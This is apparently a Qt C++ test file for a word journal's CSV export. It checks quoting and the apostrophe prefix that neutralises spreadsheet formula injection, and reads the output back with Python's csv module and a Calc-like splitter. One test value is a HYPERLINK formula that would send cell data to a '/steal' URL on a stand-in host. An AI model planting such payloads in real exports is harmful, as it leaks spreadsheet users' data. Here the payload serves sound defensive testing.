/*
 * Tests the journal's CSV export from three angles: `JournalStorage::csvField` on single values,
 * the exact text `exportToCSV` produces for a small journal, and that text read back by two
 * readers. Each test starts from an empty folder, opens storage and fixes time with `ManualClock`,
 * so entry dates in the export are predictable. Entries are added through `JournalWait`. The
 * read-back tests rebuild each expected row from the entries they added, newest first, applying
 * the apostrophe rule through `csvCellReadsAsFormula`. One reader is `python3`'s csv module run as
 * a child process; the other is the local splitter `readAsCalcOpensIt`, which treats comma,
 * semicolon and tab as separators.
 */
#include "JournalStorageFixture.h"
#include "ManualClock.h"
#include "TestEnvironment.h"

#include "models/SourceTags.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>

// The journal as a CSV file: each field written safe for a spreadsheet, the
// text's layout, and the file read back as spreadsheets read it.
class TestJournalCsv : public QObject, public JournalStorageFixture
{
    Q_OBJECT

private slots:
    void init();

    void csvField_data();
    void csvField();
    void csvTextLayout();
    void csvReadsBackCellForCellInPython();
    void csvOpensCellForCellWithTheSpreadsheetsDefaultSeparators();
};

void TestJournalCsv::init()
{
    // Runs before every test function, so no test sees entries an earlier one stored.
    freshFolder();
}

void TestJournalCsv::csvField_data()
{
    // Each row pairs a stored value with the exact text `csvField` must write for it.
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("written");

    QTest::newRow("plain") << "plain text" << "plain text";
    QTest::newRow("empty") << "" << "";
    // Quoting is triggered by what a field contains, not by blanks, so surrounding spaces go out
    // unquoted and unchanged.
    QTest::newRow("outer blanks stay bare") << "  spaced  " << "  spaced  ";
    QTest::newRow("comma") << "big, red" << "\"big, red\"";
    // Each inner quote is doubled and the whole field is wrapped in quotes, so a reader gets `say
    // "hi"` back.
    QTest::newRow("quote doubled") << "say \"hi\"" << "\"say \"\"hi\"\"\"";
    QTest::newRow("line feed kept inside") << "one\ntwo" << "\"one\ntwo\"";
    // A carriage return on its own also forces quoting, since readers may end a line at it.
    QTest::newRow("lone carriage return") << "one\rtwo" << "\"one\rtwo\"";
    QTest::newRow("carriage return and line feed") << "one\r\ntwo" << "\"one\r\ntwo\"";
    // Separators too where the spreadsheet most Linux desktops have opens the file.
    QTest::newRow("semicolon and tab") << "a;b\tc"
                                       << "\"a;b\tc\"";
    // A semicolon alone is enough to quote the field, because the semicolon-splitting reader below
    // would otherwise cut the definition in two.
    QTest::newRow("semicolon alone") << "brief and to the point; effectively cut short"
                                     << "\"brief and to the point; effectively cut short\"";
    // A spreadsheet runs a cell that opens like a formula; an apostrophe makes it text.
    QTest::newRow("equals sign") << "=1+1" << "'=1+1";
    QTest::newRow("plus sign") << "+44 20" << "'+44 20";
    QTest::newRow("minus sign") << "-ish" << "'-ish";
    QTest::newRow("at sign") << "@SUM(A1)" << "'@SUM(A1)";
    // The apostrophe goes before the tab, and because a tab is a separator the result is quoted
    // too, leaving the apostrophe just inside the opening quote.
    QTest::newRow("leading tab, quoted") << "\t=1"
                                         << "\"'\t=1\"";
    QTest::newRow("leading carriage return, quoted") << "\r=1" << "\"'\r=1\"";
    // Both rules apply at once: the apostrophe sits inside the quotes and the formula's own quotes
    // are still doubled, so a reader strips the quoting and keeps `'=HYPERLINK(...)` as text.
    QTest::newRow("formula with comma and quotes")
        << "=HYPERLINK(\"http://127.0.0.1/\",\"x\")" << "\"'=HYPERLINK(\"\"http://127.0.0.1/\"\",\"\"x\"\")\"";
    // Only the first character decides the prefix; signs in the middle leave the field untouched.
    QTest::newRow("signs inside stay bare") << "well-being = health" << "well-being = health";
    // A blank as the first character means no apostrophe, even though `=` follows it.
    QTest::newRow("blank before the sign stays bare") << " =1" << " =1";
}

void TestJournalCsv::csvField()
{
    QFETCH(QString, value);
    QFETCH(QString, written);
    // `csvField` is called without any storage, so this checks escaping on its own.
    QCOMPARE(JournalStorage::csvField(value), written);
}

void TestJournalCsv::csvTextLayout()
{
    auto storage = openLoaded(path());
    // An empty journal exports the header line alone, ending in a line feed.
    QCOMPARE(storage->exportToCSV(), QStringLiteral("Word,Definition,Part of Speech,Example,Date,Notes,Source\n"));

    // With the clock fixed, each entry's date prints to the second, so the one-second advance
    // below shows up as `:07` against `:08`.
    ManualClock clock(QDateTime(QDate(2026, 3, 4), QTime(5, 6, 7), Qt::LocalTime));
    WordEntry older = WordEntry::make("apple", "A fruit, round.", "noun", "An \"apple\" a day.", "", std::nullopt);
    JournalWait::add(*storage, older);
    // Moving the clock 1000 ms gives `zest` a later date, so it is listed, and exported, before
    // `apple`.
    clock.advance(1000);
    JournalWait::add(*storage, WordEntry::make("zest", "Energy.", "", "", "line one\nline two", "AI"));
    // Empty fields and a missing source come out as nothing between commas. Only the fields
    // holding a comma, quote or line feed are quoted. Every line, the last included, ends in `\n`.
    QCOMPARE(storage->exportToCSV(),
             QStringLiteral("Word,Definition,Part of Speech,Example,Date,Notes,Source\n"
                            "zest,Energy.,,,2026-03-04 05:06:08,\"line one\nline two\",AI\n"
                            "apple,\"A fruit, round.\",noun,\"An \"\"apple\"\" a day.\",2026-03-04 05:06:07,,\n"));
}

// What a spreadsheet gets: the export read back by Python's csv module,
// which reads CSV the way spreadsheets import it.
void TestJournalCsv::csvReadsBackCellForCellInPython()
{
    auto storage = openLoaded(path());
    ManualClock clock(QDateTime(QDate(2026, 3, 4), QTime(5, 6, 7), Qt::LocalTime));
    // This formula holds quotes and commas, so it needs both the apostrophe and quoting to survive
    // as one text cell.
    const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://127.0.0.1:9/steal?d=\"&A1,\"Click\")");
    QList<WordEntry> added;
    // Records each entry before adding it and moves the clock a second first, so every entry gets
    // its own date and `added` holds them oldest first.
    const auto add = [&](const WordEntry& entry) {
        added << entry;
        clock.advance(1000);
        return JournalWait::add(*storage, entry);
    };
    // `apple` mixes a comma, inner quotes and a line feed: fields that need quoting but no
    // apostrophe.
    QCOMPARE(add(WordEntry::make("apple", "A fruit, round.", "noun", "An \"apple\" a day.", "line one\nline two",
                                 "NOAD")),
             JournalAddResult::stored);
    // Every field of `sum` except the word opens with a formula sign.
    QCOMPARE(add(WordEntry::make("sum", hyperlink, "+verb", "-minus", "@SUM(1,2)", "AI")), JournalAddResult::stored);
    // Fields that open with a tab or carriage return, next to ones whose signs sit inside or after
    // a blank.
    QCOMPARE(add(WordEntry::make("\tcell", "\rreturn", "well-being", "a=b", " =spaced", std::nullopt)),
             JournalAddResult::stored);
    // Waits up to 5 s until all three entries are listed, so the export holds every one.
    QTRY_COMPARE_WITH_TIMEOUT(storage->entries().size(), added.size(), 5000);

    QFile file(path("export.csv"));
    QVERIFY(file.open(QIODevice::WriteOnly));
    // Written as UTF-8 to match `encoding='utf-8'` in the script. `newline=''` there lets the csv
    // module keep `\r` and `\n` inside quoted fields as text.
    file.write(storage->exportToCSV().toUtf8());
    file.close();

    QProcess python;
    // The script dumps every row as a JSON array of strings on stdout, which is parsed back below.
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
                                 "    json.dump(list(csv.reader(f)), sys.stdout)\n"),
                  file.fileName()});
    // A missing or hanging `python3` fails here with a message, rather than later as an empty
    // result.
    QVERIFY2(python.waitForFinished(60000), "python3 (installed by scripts/install-deps.sh) must run");
    QCOMPARE(python.exitCode(), 0);
    const QJsonArray rows = QJsonDocument::fromJson(python.readAllStandardOutput()).array();
    // One row per added entry plus the header.
    QCOMPARE(rows.size(), added.size() + 1);
    QCOMPARE(rows.at(0).toVariant().toStringList(),
             QStringList({"Word", "Definition", "Part of Speech", "Example", "Date", "Notes", "Source"}));

    // Expected cell text: the stored value, with an apostrophe in front when
    // `csvCellReadsAsFormula` says a spreadsheet would run it.
    const auto cell = [](const QString& value) {
        return JournalStorage::csvCellReadsAsFormula(value) ? QLatin1Char('\'') + value : value;
    };
    // Newest first, as listed.
    for (qsizetype i = 0; i < added.size(); ++i) {
        // Walks `added` from its end, since the export lists the newest entry first.
        const WordEntry& e = added.at(added.size() - 1 - i);
        const QStringList row = rows.at(i + 1).toVariant().toStringList();
        QCOMPARE(row.size(), 7);
        QCOMPARE(row.at(0), cell(e.word));
        QCOMPARE(row.at(1), cell(e.definition));
        QCOMPARE(row.at(2), cell(e.partOfSpeech));
        QCOMPARE(row.at(3), cell(e.example));
        // The date cell is compared as `csvDate` prints it, with no apostrophe rule applied.
        QCOMPARE(row.at(4), JournalStorage::csvDate(e.dateLookedUp));
        QCOMPARE(row.at(5), cell(e.notes));
        // Source is exported by its display name; a missing source is looked up as an empty tag.
        QCOMPARE(row.at(6), cell(SourceTags::displayName(e.source.value_or(QString()))));
        for (const QString& value : row) {
            // Whatever the rule decides, no cell read back may open with a formula sign, tab or
            // carriage return. The offending value is printed on failure.
            QVERIFY2(value.isEmpty() || !QStringLiteral("=+-@\t\r").contains(value.front()), qPrintable(value));
        }
    }
    // Cells that open like nothing a spreadsheet runs come back exactly as stored.
    QCOMPARE(rows.at(3).toVariant().toStringList().at(1), QStringLiteral("A fruit, round."));
    // `rows.at(3)` is `apple`, the oldest entry, so its line feed survives inside the cell.
    QCOMPARE(rows.at(3).toVariant().toStringList().at(5), QStringLiteral("line one\nline two"));
    // `rows.at(2)` is `sum`: its definition comes back with the apostrophe, so it is read as text.
    QCOMPARE(rows.at(2).toVariant().toStringList().at(1), QLatin1Char('\'') + hyperlink);
    // `rows.at(1)` is the newest entry: the leading blank kept its notes free of an apostrophe.
    QCOMPARE(rows.at(1).toVariant().toStringList().at(5), QStringLiteral(" =spaced"));
}

namespace {
// The rows of a CSV text as LibreOffice Calc's text import reads them with
// the choices it ships with: comma, semicolon and tab each end a field; a
// field that opens with a double quote runs to the quote that closes it ("" is
// one quote inside, separators and line breaks are text); any other field
// runs to the next separator or line end, quotes and all.
QList<QStringList> readAsCalcOpensIt(const QString& text)
{
    static const QString separators = QStringLiteral(",;\t");
    QList<QStringList> rows;
    QStringList row;
    QString field;
    // True at the start of the text and after each separator or line end; only then does a quote
    // open a quoted field.
    bool fieldStarts = true;
    for (qsizetype i = 0; i < text.size();) {
        const QChar c = text.at(i);
        if (fieldStarts && c == QLatin1Char('"')) {
            // Inside quotes every character, separators and line breaks included, is copied; `""`
            // adds one quote, and a lone quote ends the quoted part.
            for (++i; i < text.size(); ++i) {
                if (text.at(i) != QLatin1Char('"')) {
                    field += text.at(i);
                } else if (i + 1 < text.size() && text.at(i + 1) == QLatin1Char('"')) {
                    field += QLatin1Char('"');
                    ++i;
                } else {
                    // Steps past the closing quote.
                    ++i;
                    break;
                }
            }
            // Text after the closing quote, up to the next separator, is appended unquoted to the
            // same field, so `"ab"cd` reads as `abcd`.
            fieldStarts = false;
            continue;
        }
        ++i;
        // `\r` and `\n` each end a row on their own, so a `\r\n` pair would give an extra row
        // holding one empty field. The export's plain `\n` endings give one row per line.
        if (separators.contains(c) || c == QLatin1Char('\n') || c == QLatin1Char('\r')) {
            row << std::exchange(field, QString());
            fieldStarts = true;
            if (!separators.contains(c)) {
                rows << std::exchange(row, QStringList());
            }
        } else {
            field += c;
            fieldStarts = false;
        }
    }
    // Text after the last line end is never added to `rows`, so the export's final line feed is
    // what makes its last row count.
    return rows;
}
} // namespace

// The export opened as Calc opens it: every field in a cell of its own, the
// source by the name the journal shows, a formula kept as text.
void TestJournalCsv::csvOpensCellForCellWithTheSpreadsheetsDefaultSeparators()
{
    auto storage = openLoaded(path());
    ManualClock clock(QDateTime(QDate(2026, 3, 4), QTime(5, 6, 7), Qt::LocalTime));
    QList<WordEntry> added;
    const auto add = [&](const WordEntry& entry) {
        added << entry;
        clock.advance(1000);
        return JournalWait::add(*storage, entry);
    };
    // The semicolon and tab here would each split a field if the export left them unquoted.
    QCOMPARE(add(WordEntry::make("laconic", "brief and to the point; effectively cut short", "adjective",
                                 "a laconic reply;\tnothing more", "", "NOAD")),
             JournalAddResult::stored);
    // `=SUM(1;2)` needs both the apostrophe and quotes, the latter for its semicolon.
    QCOMPARE(add(WordEntry::make("sum", "=SUM(1;2)", "verb", "\"quoted\"; then not", "tab\there", "AI")),
             JournalAddResult::stored);
    QCOMPARE(add(WordEntry::make("plain", "nothing to quote", "noun", "", "", "Wiktionary")),
             JournalAddResult::stored);
    // With no source, this row's Source cell must come out empty.
    QCOMPARE(add(WordEntry::make("unsourced", "no source; none at all", "noun", "", "", std::nullopt)),
             JournalAddResult::stored);

    const QList<QStringList> rows = readAsCalcOpensIt(storage->exportToCSV());
    QCOMPARE(rows.size(), added.size() + 1);
    QCOMPARE(rows.first(),
             QStringList({"Word", "Definition", "Part of Speech", "Example", "Date", "Notes", "Source"}));
    // Expected Source cells in listing order, newest first; the first entry's `"NOAD"` tag is
    // expected to show as `"WordNet"`.
    const QStringList sources = {"", "Wiktionary", "AI", "WordNet"};
    for (qsizetype i = 0; i < added.size(); ++i) {
        const WordEntry& e = added.at(added.size() - 1 - i);
        const auto cell = [](const QString& value) {
            return JournalStorage::csvCellReadsAsFormula(value) ? QLatin1Char('\'') + value : value;
        };
        // Whole rows are compared, so a field split at a stray separator adds a cell and fails.
        QCOMPARE(rows.at(i + 1),
                 QStringList({cell(e.word), cell(e.definition), cell(e.partOfSpeech), cell(e.example),
                              JournalStorage::csvDate(e.dateLookedUp), cell(e.notes), sources.at(i)}));
    }
}

QUILLOMARCH_TEST_MAIN(TestJournalCsv)
#include "TestJournalCsv.moc"
